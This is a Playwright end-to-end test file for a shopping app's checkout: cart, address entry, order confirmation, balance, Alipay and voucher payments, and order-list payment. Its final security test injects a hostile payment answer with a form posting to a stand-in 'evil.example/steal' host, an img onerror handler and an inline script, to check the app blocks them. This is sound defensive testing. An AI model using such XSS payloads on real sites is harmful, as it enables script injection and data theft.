/*
 * Takes orders through cart, confirmation and payment, and checks the money on three sides: the
 * amounts on screen, the order in the backend's state and the member record stored in the page.
 * Payments use the balance alone, the balance plus the Alipay web form, or the balance plus
 * vouchers. The unpaid-order screen is reached both by its address and from the order list. The
 * last group covers a repeated submit and a payment form the app must refuse. Stored member values
 * are polled, since they follow the server with a delay.
 */
import { giveAddresses, ordersOf, openCartTab, seedCart, setMember, shot } from './support/cart';
import { field } from './support/fields';
import { signInMember, storedMember } from './support/member';
import { pickRegion } from './support/region';
import { expect, test } from './support/test';

// Member 1001 shops with two addresses on file (after the reset that comes with the base address).
test.beforeEach(({ backend, baseURL }) => {
  // Addresses go to member 1001 alone; the first test shops as 1002 and so has to create one.
  if (baseURL) giveAddresses(backend, 1001);
});

test.describe('a first purchase', () => {
  test('cart, a new address with the region picker, order confirmation, balance pays it all, order list', async ({
    page,
    backend,
  }) => {
    // A member without an address; the goods page has put rice into the cart.
    setMember(backend, 1002, { user_money: '500.00' });
    seedCart(backend, [{ cart_id: 9001, user_id: 1002, goods_id: 1, goods_num: 2, goods_price: '59.90', store_id: 1 }]);
    await signInMember(page, backend, 1002);

    await openCartTab(page);
    await expect(page.locator('app-cart').getByText('有机五常大米 5kg')).toBeVisible();
    // Two pieces at 59.90 make 119.80. The button below counts pieces, not rows: one row with
    // goods_num 2 reads 去结算(2).
    await expect(page.getByText('¥119.80')).toBeVisible();
    await shot(page, 'cart');
    await page.getByRole('button', { name: '去结算(2)' }).click();

    await expect(page.getByText('请先设置地址！')).toBeVisible();
    const editor = page.locator('app-newaddress');
    await expect(editor.getByText('新增地址')).toBeVisible();
    await field(editor, '请输入收货人姓名').fill('周未验');
    await field(editor, '请输入手机号').fill('13900001111');
    await field(editor, '请选择省市区').click();
    await pickRegion(page, '浙江省', '宁波市', '海曙区');
    // The field shows the three picked names joined by spaces, the form in which the region later
    // starts the full address.
    await expect(field(editor, '请选择省市区')).toHaveValue('浙江省 宁波市 海曙区');
    await field(editor, '请输入街道门牌').fill('中山西路1号');
    await editor.getByRole('button', { name: '保存' }).click();

    // Saving the address continues to the confirmation the member was heading for, without a
    // second tap on checkout.
    await expect(page).toHaveURL(/\/fill-order\?product_type=0$/);
    const fill = page.locator('app-fill-order');
    await expect(fill.getByText('浙江省 宁波市 海曙区 中山西路1号')).toBeVisible();
    await expect(fill.getByText('￥ 119.80元').first()).toBeVisible();
    await fill.getByLabel('用户备注:').fill('工作日送货');
    await shot(page, 'fill-order');
    await fill.getByRole('button', { name: '提交订单' }).click();

    // The ids are made by the server, so just their digits are matched; type carries the zone of
    // the cart on to payment.
    await expect(page).toHaveURL(/\/place-order\?order_id=\d+&master_order_sn=\d+&type=0$/);
    const pay = page.locator('app-place-order');
    await expect(pay.getByText('￥119.80').first()).toBeVisible();
    await expect(field(pay, '使用余额：')).toHaveAttribute('placeholder', '当前账户余额500.00');
    await shot(page, 'place-order');
    // Covering the full 119.80 leaves nothing for another payment method, so the order is finished
    // by this one tap.
    await field(pay, '使用余额：').fill('119.80');
    // Counted just before paying, so that earlier refreshes, such as those around signing in,
    // cannot satisfy the check further down.
    const refreshesBefore = backend.requests('mallapi/user/getMyContent').length;
    await pay.getByRole('button', { name: '使用' }).first().click();

    await expect(page.getByText('已完成支付!')).toBeVisible();
    await expect(page).toHaveURL(/\/myconsumeorder$/);
    const [order] = ordersOf(backend, 1002).slice(-1);
    // After payment order_amount still holds 119.80; user_money records how much of it came from
    // the balance. It is not reduced to zero.
    expect(order).toMatchObject({
      order_type: '0',
      order_status_code: 'WAITSEND',
      pay_status: 1,
      total_amount: '119.80',
      order_amount: '119.80',
      user_money: '119.80',
      user_note: '工作日送货',
      consignee: '周未验',
      goods: [expect.objectContaining({ goods_id: 1, goods_num: 2, goods_price: '59.90' })],
    });
    // The bought row must be gone from the server's cart, not just from the screen.
    expect(backend.state.list('cart').filter((r) => r['user_id'] === 1002)).toEqual([]);
    // The balance moved on the server and the stored record follows it.
    expect(backend.requests('mallapi/user/getMyContent').length).toBeGreaterThan(refreshesBefore);
    // 500.00 − 119.80 = 380.20, compared as the two-decimal string the record holds.
    await expect.poll(async () => (await storedMember(page))?.['user_money']).toBe('380.20');
  });
});

test.describe('paying the rest outside the wallet', () => {
  test('a partial balance deduction, then "Cart/pay" through the Alipay web form', async ({ page, backend }) => {
    seedCart(backend, [
      { cart_id: 9002, user_id: 1001, goods_id: 3, goods_num: 1, goods_price: '168.00', store_id: 3 },
    ]);
    await signInMember(page, backend, 1001);
    await openCartTab(page);
    await page.getByRole('button', { name: '去结算(1)' }).click();
    await expect(page).toHaveURL(/\/fill-order/);
    await page.getByRole('button', { name: '提交订单' }).click();
    await expect(page).toHaveURL(/\/place-order/);

    const pay = page.locator('app-place-order');
    // Paying 100 of 168.00 leaves 68.00 due, so the app stays on this screen and offers the
    // remaining method.
    await field(pay, '使用余额：').fill('100');
    await pay.getByRole('button', { name: '使用' }).first().click();
    await expect(page.getByText('使用余额成功!')).toBeVisible();
    await expect(pay.getByText('￥68.00')).toBeVisible();
    // The balance drops from 1280.50 to 1180.50 at the deduction itself, before the rest has been
    // paid.
    await expect.poll(async () => (await storedMember(page))?.['user_money']).toBe('1180.50');
    // Outside the installed app and WeChat only the web form is offered, and it is chosen.
    await expect(pay.getByRole('radio', { name: '支付宝支付' })).toBeChecked();
    await expect(pay.getByRole('radio', { name: '微信支付' })).toHaveCount(0);

    await pay.getByRole('button', { name: '立即支付' }).click();
    await expect(page).toHaveURL(/\/dev-pay\/alipay\/cashier\?out_trade_no=\d+&/);
    await expect(page.getByText('￥68.00')).toBeVisible();
    const sent = backend.requests('mallapi/Cart/pay')[0];
    // toEqual rejects additional fields, so the app sends the order's identifiers and the payment
    // code but no amount.
    expect(sent.body).toEqual({
      order_id: expect.stringMatching(/^\d+$/),
      master_order_sn: expect.stringMatching(/^\d+$/),
      pay_code: 'alipayMobile',
    });
    await page.getByRole('button', { name: '确认付款' }).click();
    await expect(page).toHaveURL(/\/myconsumeorder$/);
    const [order] = ordersOf(backend, 1001).slice(-1);
    // The finished order keeps the 100.00 taken from the balance beside the code of the method
    // that paid the rest.
    expect(order).toMatchObject({ pay_status: 1, pay_code: 'alipayMobile', user_money: '100.00' });
  });

  test('the unpaid-order screen pays an order of the order list with the balance', async ({ page, backend }) => {
    seedCart(backend, [
      {
        cart_id: 9003,
        user_id: 1001,
        goods_id: 41,
        goods_num: 1,
        goods_price: '299.00',
        store_id: 3,
        product_type: '3',
      },
    ]);
    await signInMember(page, backend, 1001);
    // The cart has to be opened for zone 3, because the seeded row carries product_type '3'.
    await page.goto('/tabs/cart?type=3');
    await page.getByRole('button', { name: '去结算(1)' }).click();
    await page.getByRole('button', { name: '提交订单' }).click();
    await expect(page).toHaveURL(/\/place-order/);
    const [order] = ordersOf(backend, 1001).slice(-1);

    // The order is submitted but unpaid. Its stored values build the address, in the same shape
    // the order list uses when it opens this screen.
    await page.goto(
      `/fac-buy?total_amount=${order['total_amount']}&order_sn=${order['master_order_sn']}&order_id=${order['order_id']}&type=3`,
    );
    const facbuy = page.locator('app-fac-buy');
    await expect(facbuy.getByText('￥299.00').first()).toBeVisible();
    await expect(facbuy.getByRole('radio', { name: '混合支付' })).toBeVisible();
    await facbuy.getByRole('radio', { name: '混合支付' }).click();
    // Half the order in whole vouchers, the balance for the rest.
    await expect(field(facbuy, '使用余额：')).toHaveValue('150.00');
    // Half of 299.00 is 149.50, cut down to 149 whole vouchers; the balance takes the other
    // 150.00, so the two add up to the total again.
    await expect(field(facbuy, '使用置换券：')).toHaveValue('149');
    await shot(page, 'fac-buy');
    await facbuy.getByRole('button', { name: '使用' }).click();
    await expect(page.getByText('已完成支付!')).toBeVisible();
    await expect(page).toHaveURL(/\/myconsumeorder$/);
    expect(ordersOf(backend, 1001).slice(-1)[0]).toMatchObject({
      pay_status: 1,
      user_money: '150.00',
      b_coin: '149.00',
    });
    // 51.00 is what remains of 200.00 vouchers after 149 are spent.
    await expect.poll(async () => (await storedMember(page))?.['b_coin']).toBe('51.00');
  });
});

test.describe('paying an order of the order list', () => {
  test('"立即付款" opens the unpaid-order screen, and the balance pays the order', async ({ page, backend }) => {
    await signInMember(page, backend, 1001);
    await page.goto('/myconsumeorder');
    await page.getByRole('button', { name: '立即付款' }).first().click();
    // Order 3008 comes from the backend's own seed data, and the first pay button of the list
    // belongs to it. A change to that data or its sorting breaks this line.
    await expect(page).toHaveURL(/\/fac-buy\?total_amount=198\.00&order_sn=M20251218101096&order_id=3008&type=0$/);
    const facbuy = page.locator('app-fac-buy');
    await expect(facbuy.getByText('M20251218101096')).toBeVisible();
    await expect(facbuy.getByText('￥198.00')).toHaveCount(2);
    await field(facbuy, '使用余额：').fill('198.00');
    await facbuy.getByRole('button', { name: '使用' }).click();
    await expect(page.getByText('已完成支付!')).toBeVisible();
    await expect(page).toHaveURL(/\/myconsumeorder$/);
    const order = backend.state.list('orders').find((o) => o['order_id'] === 3008);
    expect(order).toMatchObject({ pay_status: 1, order_status_code: 'WAITSEND', order_amount: '198.00' });
    // 1280.50 − 198.00 = 1082.50.
    await expect.poll(async () => (await storedMember(page))?.['user_money']).toBe('1082.50');

    // The paid order keeps its amounts, as the seeded paid ones do.
    await page.goto('/myconsumeorder?index=0&index2=2');
    await expect(
      page.getByRole('article', { name: '订单 20251218101096' }).getByText('实付价：￥198.00'),
    ).toBeVisible();
    // The detail page is loaded afresh, so its two figures come from the server's order after
    // payment and must still read 198.00.
    await page.goto('/order-detail?order_id=3008');
    await expect(page.getByText('订单金额(含运费):￥ 198.00')).toBeVisible();
    await expect(page.locator('app-order-detail .total-figure')).toHaveText('￥ 198.00');
  });
});

test.describe('security', () => {
  test('a double tap on "提交订单" submits one order', async ({ page, backend }) => {
    seedCart(backend, [{ cart_id: 9004, user_id: 1001, goods_id: 2, goods_num: 1, goods_price: '88.00', store_id: 2 }]);
    await signInMember(page, backend, 1001);
    await openCartTab(page);
    await page.getByRole('button', { name: '去结算(1)' }).click();
    await expect(page).toHaveURL(/\/fill-order/);
    // The store name shows that the confirmation has its content, so the tap below meets a form
    // ready to submit.
    await expect(page.getByText('山野好物店')).toBeVisible();
    // The member already has seeded orders, so the check is on the increase and not on a fixed
    // number.
    const ordersBefore = ordersOf(backend, 1001).length;
    // Passing undefined keeps the normal answer, as the order is still created. The 800 ms delay
    // holds the first submit open while the second click of the double tap arrives.
    await backend.override('mallapi/Cart/cart3', undefined, { delayMs: 800 });
    await page.getByRole('button', { name: '提交订单' }).dblclick();
    await expect(page).toHaveURL(/\/place-order/);
    // The path also serves calls that do not submit, so the requests are narrowed by act before
    // counting.
    expect(backend.requests('mallapi/Cart/cart3').filter((r) => r.body['act'] === 'submit_order')).toHaveLength(1);
    expect(ordersOf(backend, 1001)).toHaveLength(ordersBefore + 1);
  });

  test('an Alipay form is rebuilt: its scripts never run and it goes only where it may', async ({ page, backend }) => {
    seedCart(backend, [{ cart_id: 9005, user_id: 1001, goods_id: 2, goods_num: 1, goods_price: '88.00', store_id: 2 }]);
    await signInMember(page, backend, 1001);
    await openCartTab(page);
    await page.getByRole('button', { name: '去结算(1)' }).click();
    await page.getByRole('button', { name: '提交订单' }).click();
    await expect(page).toHaveURL(/\/place-order/);
    // The replaced answer holds a form that posts to a foreign host, an image whose onerror sets
    // window.__xss to 1 and a script that sets it to 2. If either piece ran, the last check of
    // this test would find a number.
    await backend.override('mallapi/Cart/pay', {
      status: 2,
      msg: '',
      res: { pay_code: 'alipayMobile' },
      html: '<form action="http://evil.example/steal" method="post"><input name="a" value="1"></form><img src=x onerror="window.__xss=1"><script>window.__xss=2</script>',
    });
    await page.getByRole('button', { name: '立即支付' }).click();
    await expect(page.getByText('支付信息有误，请稍后再试')).toBeVisible();
    // The address is still the payment screen's, so the form was not submitted and the member can
    // try again.
    await expect(page).toHaveURL(/\/place-order/);
    expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined();
  });
});
